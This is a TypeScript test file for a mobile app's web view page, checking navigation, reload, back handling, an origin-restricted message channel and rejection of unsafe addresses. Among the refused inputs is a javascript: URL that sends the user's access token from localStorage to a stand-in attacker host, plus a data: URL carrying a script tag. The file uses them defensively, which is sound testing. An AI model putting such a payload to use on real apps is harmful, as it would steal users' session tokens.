import { act, fireEvent, screen } from '@testing-library/react';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { appService } from '../../platform/app';
import type { FakeApp } from '../../platform/fake/fake_app';
import type { FakeUrlLauncher } from '../../platform/fake/fake_url_launcher';
import type { FakeWebView } from '../../platform/fake/fake_web_view';
import { urlLauncherService } from '../../platform/url_launcher';
import { webViewService } from '../../platform/web_view';
import { NavigatorUtils } from '../../routers/navigator_utils';
import { QVWebViewRoute } from '../../routers/route_table.g';
import { eagerScreen } from '../../routers/screen_slot';
import { mountStack, settle, stackNames } from '../../test/screen_test_kit';
import { Log } from '../../utils/log';
import { Toast } from '../../utils/toast_utils';
import { QVWebViewPage } from './web_view_page';

const ADDRESS = 'https://www.example.com/#/UsersManual';

function web(): FakeWebView {
  return webViewService.get() as FakeWebView;
}

function current() {
  const view = web().current;
  if (!view) throw new Error('no web view');
  return view;
}

let printed: string[];
beforeEach(() => {
  printed = [];
  vi.spyOn(Log, 'print').mockImplementation((...parts: unknown[]) => {
    printed.push(parts.map(String).join(' '));
  });
});
afterEach(() => vi.restoreAllMocks());

async function open(title = '用户协议', url = ADDRESS) {
  const router = mountStack({ QVWebViewRoute: eagerScreen(QVWebViewPage) });
  act(() => void NavigatorUtils.pushRoute(new QVWebViewRoute({ title, url })));
  await settle();
  return router;
}

describe('QVWebViewPage', () => {
  it('shows the address under its title and lets every page load', async () => {
    await open();
    expect(screen.getByTestId('app_bar.title').textContent).toBe('用户协议');
    expect(current().currentUrl).toBe(ADDRESS);
    expect(current().navigate('https://other.example.com/next')).toBe(true);
    expect(printed).toContain(`url: ${ADDRESS}`);
  });

  it('the channel "name" takes messages from the opened origin only', async () => {
    await open();
    expect(current().options.channel?.name).toBe('name');
    expect(current().message('hello')).toBe(true);
    expect(current().message('forged', 'https://evil.example.net')).toBe(false);
    expect(printed).toContain('message: hello');
    expect(printed.some((p) => p.includes('forged'))).toBe(false);
  });

  it('reload reloads the web view', async () => {
    await open();
    fireEvent.click(screen.getByTestId('web_view_page.reload'));
    expect(current().calls).toContain('reload');
  });

  it('back leaves at once without walking the web history, and removes the web view', async () => {
    const router = await open();
    current().navigate('https://www.example.com/page2');
    const view = current();
    fireEvent.click(screen.getByTestId('app_bar.back'));
    await settle();
    expect(stackNames(router)).toEqual(['MainRoute']);
    expect(view.calls).not.toContain('goBack');
    expect(view.disposed).toBe(true);
  });

  it.each([
    ['javascript:fetch("https://evil.example.net/?t="+localStorage.getItem("user_accessToken"))'],
    ['data:text/html,<script>alert(1)</script>'],
    ['blob:https://localhost/5d1c'],
    ['file:///android_asset/public/index.html'],
    ['#/UsersManual'],
    ['https://user:pass@www.example.com/'],
  ])('refuses %j with "链接无效": nothing is loaded and the page closes', async (address) => {
    const toasts = vi.spyOn(Toast, 'show');
    const router = await open('用户协议', address);
    expect(toasts.mock.calls).toEqual([['链接无效']]);
    expect(web().instances).toEqual([]);
    expect((urlLauncherService.get() as FakeUrlLauncher).opened).toEqual([]);
    expect(stackNames(router)).toEqual(['MainRoute']);
  });

  it("hands another app's scheme to the URL launcher, loads nothing and closes", async () => {
    const router = await open('支付宝', 'alipays://platformapi/startapp?appId=20000067');
    await settle();
    expect((urlLauncherService.get() as FakeUrlLauncher).opened).toEqual([
      'alipays://platformapi/startapp?appId=20000067',
    ]);
    expect(web().instances).toEqual([]);
    expect(stackNames(router)).toEqual(['MainRoute']);
  });

  it('the system back key goes back in the web history first, then pops', async () => {
    const router = await open();
    act(() => void current().navigate('https://www.example.com/page2'));
    act(() => (appService.get() as FakeApp).pressBack());
    await settle();
    expect(current().currentUrl).toBe(ADDRESS);
    expect(stackNames(router)).toEqual(['MainRoute', 'QVWebViewRoute']);
    act(() => (appService.get() as FakeApp).pressBack());
    await settle();
    expect(stackNames(router)).toEqual(['MainRoute']);
  });

  it('closing the system web view with its own button pops the page', async () => {
    const router = await open();
    act(() => current().close());
    await settle();
    expect(stackNames(router)).toEqual(['MainRoute']);
  });

  it('shows no reload button where the web view cannot reload (the system web view)', async () => {
    web().reloadable = false;
    await open();
    expect(screen.queryByTestId('web_view_page.reload')).toBeNull();
    expect(current().currentUrl).toBe(ADDRESS);
  });

  it('draws a document held in memory instead of an address', async () => {
    mountStack({});
    act(() => void NavigatorUtils.pushPage(<QVWebViewPage title="说明" url="" html="<p>本地说明</p>" />));
    await settle();
    expect(current().options.source).toEqual({ html: '<p>本地说明</p>', trusted: false });
  });
});
